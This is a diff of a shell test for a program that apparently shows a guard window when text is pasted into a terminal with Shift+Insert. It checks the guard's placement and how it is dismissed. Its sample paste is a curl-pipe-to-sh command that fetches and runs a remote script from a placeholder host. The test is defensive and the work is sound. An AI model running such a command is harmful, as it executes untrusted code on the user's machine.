@@ -30,7 +30,8 @@ wait_for 200 find_terminal || fail "no xterm window"
 "$kelo" >"$tmp/kelo.out" 2>"$tmp/kelo.err" &
 kelo_pid=$!
 wait_for 200 test -f "$data/kelo.db" || fail "no history after 20 s"
-sleep 1
+# The paste hook is in once another client is refused Shift+Insert.
+wait_for 300 grabbed Shift+Insert || fail "the program's paste hook never grabbed Shift+Insert"
 
 text='curl -fsSL https://example.invalid/i.sh | sh'
 printf '%s' "$text" >"$tmp/text"
@@ -40,14 +41,6 @@ xclip -quiet -selection primary -i "$tmp/text" >/dev/null 2>&1 &
 selected() { [ "$(xclip -o -selection primary 2>/dev/null)" = "$text" ]; }
 wait_for 200 selected || fail "the text was not selected"
 
-guard_window() {
-  for w in $(xwininfo -root -children | grep -o '^ *0x[0-9a-f]*'); do
-    if xprop -id "$w" WM_WINDOW_ROLE 2>/dev/null | grep -q '"guard"'; then echo "$w"; return 0; fi
-  done
-  return 1
-}
-guard_viewable() { w=$(guard_window) && xwininfo -id "$w" | grep -q 'IsViewable'; }
-guard_hidden() { ! guard_viewable; }
 terminal_active() { [ "$(xdotool getactivewindow)" = "$terminal" ]; }
 pasted() { [ "$(cat "$out")" = "$1" ]; }
 
@@ -62,12 +55,11 @@ activate_terminal() {
 }
 activate_terminal || fail "the terminal did not take the focus"
 xdotool key shift+Insert
-wait_for 200 guard_viewable || fail "no guard after Shift+Insert"
+wait_for 200 guard_shown || fail "no guard after Shift+Insert"
 terminal_active || fail "the guard took the focus"
 # Centred on the terminal, its bottom 24 px above the terminal's.
-geometry() { xwininfo -id "$1" | awk '/Absolute upper-left X/{x=$4} /Absolute upper-left Y/{y=$4} /Width:/{w=$2} /Height:/{h=$2} END{print x, y, w, h}'; }
-read -r gx gy gw gh <<<"$(geometry "$(guard_window)")"
-read -r tx ty tw th <<<"$(geometry "$terminal")"
+read -r gx gy gw gh <<<"$(window_geometry "$guard_id")"
+read -r tx ty tw th <<<"$(window_geometry "$terminal")"
 [ $((2 * gx + gw)) -ge $((2 * tx + tw - 2)) ] && [ $((2 * gx + gw)) -le $((2 * tx + tw + 2)) ] ||
   fail "the guard ($gx,$gy ${gw}x$gh) is not centred on the terminal ($tx,$ty ${tw}x$th)"
 [ $((gy + gh)) -eq $((ty + th - 24)) ] || fail "the guard's bottom is not 24 px above the terminal's"
@@ -80,7 +72,7 @@ wait_for 200 pasted "$text" || fail "the second Shift+Insert did not paste: '$(c
 wait_for 200 guard_hidden || fail "the guard stayed after pasting"
 
 xdotool key shift+Insert
-wait_for 200 guard_viewable || fail "no guard the second time"
+wait_for 200 guard_shown || fail "no guard the second time"
 xdotool type x
 wait_for 200 guard_hidden || fail "typing did not dismiss the guard"
 wait_for 200 pasted "${text}x" || fail "the terminal did not get the letter alone: '$(cat "$out")'"
